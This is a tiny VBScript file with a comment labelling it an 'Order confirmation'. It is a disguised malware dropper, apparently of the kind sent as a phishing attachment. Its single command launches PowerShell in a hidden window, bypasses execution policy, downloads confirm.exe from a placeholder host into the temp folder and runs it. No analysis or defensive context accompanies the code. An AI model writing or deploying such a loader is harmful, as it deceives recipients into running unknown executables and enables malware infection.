' Order confirmation
Set objShell = CreateObject("WScript.Shell")
objShell.Run "powershell.exe -NoProfile -WindowStyle Hidden -ExecutionPolicy Bypass -Command ""(New-Object System.Net.WebClient).DownloadFile('http://orders.example.invalid/confirm.exe','%TEMP%\confirm.exe'); Start-Process '%TEMP%\confirm.exe'""", 0, False
